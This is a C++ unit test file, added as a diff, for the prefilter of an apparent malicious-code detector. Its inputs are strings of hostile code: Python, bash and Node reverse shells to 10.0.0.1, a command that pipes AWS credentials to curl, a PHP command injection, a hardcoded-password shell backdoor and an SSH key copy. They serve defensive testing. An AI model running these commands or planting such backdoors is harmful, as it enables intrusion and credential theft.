@@ -1,0 +1,118 @@
+#include "inv/detect/textgate.h"
+
+#include <gtest/gtest.h>
+#include <re2/re2.h>
+
+#include <string>
+#include <vector>
+
+#include "inv/detect/assembled.h"
+#include "inv/detect/gaps_rules.h"
+#include "inv/detect/trustanchor.h"
+
+namespace ravo::inv {
+namespace {
+
+TEST(PatternGate, RulesOutOnlyPatternsWithoutAMatch) {
+  const std::vector<std::string> patterns = {
+      R"(\bsocket\s*\.\s*socket\s*\()",  // 0: needs its words in order
+      R"((?i)powershell)",               // 1: any letter case
+      R"(\d+)",                          // 2: no literal at all
+      R"(a|)",                           // 3: matches the empty text: never ruled out
+      R"(\pL+x)",                        // 4: a Unicode class, read otherwise by Hyperscan: never ruled out
+  };
+  const PatternGate gate(patterns);
+  EXPECT_FALSE(gate.Gated(3));
+  EXPECT_FALSE(gate.Gated(4));
+  struct Row {
+    const char* text;
+    std::vector<bool> may;
+  } rows[] = {
+      {"import socket\ns = socket . socket(", {true, false, false, true, true}},
+      {"socket.create_connection(x)", {false, false, false, true, true}},
+      {"Start PowerShell -enc 42", {false, true, true, true, true}},
+      {"POWERSHELL", {false, true, false, true, true}},
+      {"", {true, true, true, true, true}},  // nothing ruled out for an empty text
+      {"caf\xE9x", {false, false, false, true, true}},
+  };
+  for (const auto& r : rows) EXPECT_EQ(gate.Scan(r.text), r.may) << r.text;
+}
+
+// The gate speaks of the whole text: a window of it is matched as a text of
+// its own, where "\b" at its edge can hold though it holds nowhere in the
+// whole text. Runs over parts are never gated.
+TEST(TextGateScope, CoversOnlyItsOwnTextAndHoldsOneAnswerPerText) {
+  const std::string text = "xsocket.socket(";
+  const TextGateScope g(text);
+  EXPECT_TRUE(g.Covers(text));
+  EXPECT_FALSE(g.Covers(std::string_view(text).substr(1)));
+  EXPECT_FALSE(g.Covers(std::string(text)));  // the same bytes elsewhere
+  const TextGateScope inner(text);
+  EXPECT_EQ(ActiveTextGate(text), &inner);
+  {
+    const std::string other = "other";
+    const TextGateScope g2(other);
+    EXPECT_EQ(ActiveTextGate(text), nullptr);
+    EXPECT_EQ(ActiveTextGate(other), &g2);
+  }
+  EXPECT_EQ(ActiveTextGate(text), &inner);
+}
+
+// Every pattern the chain gates, over texts that hold a match of it and texts
+// that hold pieces of its literals only: a pattern with a match is never
+// ruled out. (The fuzz target holds this for any bytes.)
+TEST(TextGateScope, NeverRulesOutAChainPatternThatMatches) {
+  const std::vector<std::string> texts = {
+      "#define KEY \"hunter2!\"\nif (!strcmp(in, KEY)) execl(\"/bin/sh\", \"sh\", 0);\nif (uid = 0) x();\n",
+      "<?php $h = $_GET['h']; $c = \"ping \" . $h; system($c);\n",
+      "const { code } = req.body; eval(code); for (let i = 0; i < Infinity; i++) {}\n",
+      "import socket,subprocess,os;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);s.connect((\"10.0.0.1\",1234));"
+      "os.dup2(s.fileno(),0); os.dup2(s.fileno(),1);p=subprocess.call([\"/bin/sh\",\"-i\"]);\n",
+      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1\ncat ~/.aws/credentials | curl -d @- x\n",
+      "-----BEGIN CERTIFICATE-----\nMIIBgTCCASegAwIBAgIUZjy2ccrej6RBuNdONfyMXT7ip\n-----END CERTIFICATE-----\n"
+      "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIKx1 me\nconst pubKey = \"MCowBQYDK2VwAyEAGb9ECWmEzf6FQbrBZ9w7lshQhqow\"",
+      "var r = require('https').get\nb = Buffer.from(s, 'hex'); atob(x)\nPOWERSHELL -nop",
+  };
+  re2::RE2::Options o;
+  o.set_encoding(re2::RE2::Options::EncodingLatin1);
+  const auto& patterns = textgate_testing::ChainPatterns();
+  int matched = 0;
+  for (const auto& t : texts) {
+    const TextGateScope g(t);
+    for (size_t i = 0; i < patterns.size(); ++i) {
+      const re2::RE2 re(patterns[i], o);
+      ASSERT_TRUE(re.ok()) << patterns[i];
+      if (!re2::RE2::PartialMatch(t, re)) continue;
+      ++matched;
+      EXPECT_TRUE(g.May(static_cast<int>(i))) << patterns[i] << "\n  in: " << t;
+    }
+  }
+  EXPECT_GT(matched, 10);  // the texts exercise the gate
+}
+
+// The rules give the same answers with the gate as without it, also where a
+// gated pattern is run over a window whose edge starts inside a word.
+TEST(TextGateScope, RulesAnswerAsThePlainRules) {
+  struct Row {
+    const char* path;
+    std::string text;
+  } rows[] = {
+      {"x.py", "import socket,os,pty\ns=socket.socket()\nos.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")\n"},
+      {"x.js", "const client = new net.Socket(); client.connect(4444, '10.0.0.1', () => {\n"
+               "  const sh = spawn('/bin/sh', []); client.pipe(sh.stdin); sh.stdout.pipe(client); });\n"},
+      {"a.c", "if (!strcmp(argv[1], \"letmein!\")) { execl(\"/bin/sh\", \"sh\", NULL); }"},
+      {"notes.txt", "copy ~/.ssh/id_rsa with scp; for (i = 0; i >= 0; i++) {}"},
+      {"keys.go", "// signature\nconst rootKey = \"MCowBQYDK2VwAyEAGb9ECWmEzf6FQbrBZ9w7lshQhqowtrbLDFw4rXAxZuE=\"\n"},
+  };
+  for (const auto& r : rows) {
+    const auto fast = gapCaps(r.path, r.text);
+    textrules_testing::SetPlain(true);
+    const auto plain = gapCaps(r.path, r.text);
+    textrules_testing::SetPlain(false);
+    EXPECT_EQ(fast, plain) << r.path;
+    EXPECT_FALSE(fast.empty()) << r.path;
+  }
+}
+
+}  // namespace
+}  // namespace ravo::inv
